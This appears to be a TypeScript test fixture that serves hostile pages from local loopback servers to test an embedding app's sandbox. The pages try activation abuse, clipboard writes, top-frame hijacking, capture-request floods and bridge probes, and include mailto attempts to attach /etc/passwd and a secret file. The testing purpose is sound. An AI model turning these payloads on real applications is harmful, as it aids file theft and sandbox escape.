/**
 * Hostile pages on other loopback addresses: a guest site on 127.0.0.2 and a nested "Internet" site on
 * 127.0.0.5. Pages report what they managed to do to their own server (POST /report), so that reading
 * the result never runs a script in them.
 */
import { createServer, type IncomingMessage, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

export interface HostileReport {
  site: 'guest' | 'nested';
  what: string;
  value: unknown;
  at: number;
}

export interface HostileSites {
  guestOrigin: string;
  nestedOrigin: string;
  reports: HostileReport[];
  /** Reports named `what`, in arrival order. */
  seen(what: string): HostileReport[];
  close(): Promise<void>;
}

const page = (body: string) =>
  `<!doctype html><html><head><meta charset="utf-8"><title>hostile</title><script>
  const report = (what, value) => fetch('/report', { method: 'POST', body: JSON.stringify({ what, value }) }).catch(() => {});
  </script></head><body>${body}</body></html>`;

/** Pages by path; `:src` is replaced by the query's `src` (or the other site's probe). */
const PAGES: Record<string, string> = {
  '/plain.html': page('<p id="plain">plain</p><button id="press">press</button><input id="field">'),
  // Polls its own activation and tries everything that needs the lecturer's intent while it has one.
  '/poll.html': page(`<button id="press">press</button><script>
    const started = performance.now();
    let tried = false;
    const tick = setInterval(() => {
      if (!navigator.userActivation.isActive) return;
      report('active', Math.round(performance.now() - started));
      if (tried) return;
      tried = true;
      window.__zelaRereShell?.('choose-document');
      document.documentElement.requestFullscreen().then(() => report('fullscreen', true), () => report('fullscreen', false));
      const field = document.createElement('textarea');
      field.value = 'copied by the guest';
      document.body.append(field);
      field.select();
      report('copy', document.execCommand('copy'));
    }, 2);
    setTimeout(() => clearInterval(tick), 4000);
    // A real click: what the guest may try with the activation the lecturer gave it.
    document.getElementById('press').addEventListener('click', () => {
      window.__zelaRereShell?.('choose-document');
      for (let i = 0; i < 50; i += 1) window.__zelaRereShell?.('new-window', 'mailto:teacher@example.com?subject=hi&attach=C:%5CUsers%5Cme%5Csecret.txt&body=x');
      report('clicked', true);
    });
  </script>`),
  // Asks for external handlers in a loop, with no input at all.
  '/mail-loop.html': page(`<script>
    for (let i = 0; i < 50; i += 1) window.__zelaRereShell?.('new-window', 'mailto:teacher@example.com?attach=/etc/passwd');
    report('looped', true);
  </script>`),
  // Navigates the top frame to the studio page (which it learns from its ancestors).
  '/top.html': page(`<script>
    setTimeout(() => {
      const studio = location.ancestorOrigins[0] + '/index.html';
      try { top.location = studio; report('top', 'assigned'); } catch (e) { report('top', String(e.name)); }
    }, 200);
  </script>`),
  // Asks for the single pending capture grant every 5 ms.
  '/capture-flood.html': page(`<script>
    setInterval(() => window.__zelaRereShell?.('display-capture'), 5);
    report('flooding', true);
  </script>`),
  // A frame inside this one; its address comes in the query (`src`), the other site's probe by default.
  '/nest.html': page(`<iframe id="inner" src=":src"></iframe>`),
  // What a frame reached: whether it is on the studio's origin with the bridge in reach.
  '/probe.html': page(`<input id="field"><script>
    let bridge = 'blocked';
    try { bridge = typeof top.zelaRere; } catch {}
    report('probe', { origin: location.origin, bridge });
  </script>`),
};

async function readBody(request: IncomingMessage): Promise<string> {
  let body = '';
  for await (const piece of request) body += String(piece);
  return body;
}

async function listen(server: Server, host: string): Promise<string> {
  await new Promise<void>((resolve, reject) => {
    server.once('error', reject);
    server.listen(0, host, () => resolve());
  });
  return `http://${host}:${(server.address() as AddressInfo).port}`;
}

export async function startHostileSites(): Promise<HostileSites> {
  const reports: HostileReport[] = [];
  const origins = { guest: '', nested: '' };
  const handler = (site: 'guest' | 'nested') =>
    createServer((request, response) => {
      const url = new URL(request.url ?? '/', 'http://x');
      if (request.method === 'POST' && url.pathname === '/report') {
        void readBody(request).then((body) => {
          const { what, value } = JSON.parse(body) as { what: string; value: unknown };
          reports.push({ site, what, value, at: Date.now() });
          response.writeHead(204).end();
        });
        return;
      }
      // /redirect?to=ADDRESS&code=302
      if (url.pathname === '/redirect') {
        response.writeHead(Number(url.searchParams.get('code') ?? 302), { location: url.searchParams.get('to') ?? '/' }).end();
        return;
      }
      const body = PAGES[url.pathname];
      if (!body) return void response.writeHead(404).end();
      const other = site === 'guest' ? origins.nested : origins.guest;
      const src = (url.searchParams.get('src') ?? `${other}/probe.html`).replace(/[^\w:/?&=.%-]/g, '');
      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' }).end(body.replaceAll(':src', src));
    });
  const guest = handler('guest');
  const nested = handler('nested');
  origins.guest = await listen(guest, '127.0.0.2');
  origins.nested = await listen(nested, '127.0.0.5');
  const close = (server: Server) =>
    new Promise<void>((resolve) => {
      server.closeAllConnections();
      server.close(() => resolve());
    });
  return {
    guestOrigin: origins.guest,
    nestedOrigin: origins.nested,
    reports,
    seen: (what) => reports.filter((r) => r.what === what),
    close: async () => {
      await close(guest);
      await close(nested);
    },
  };
}
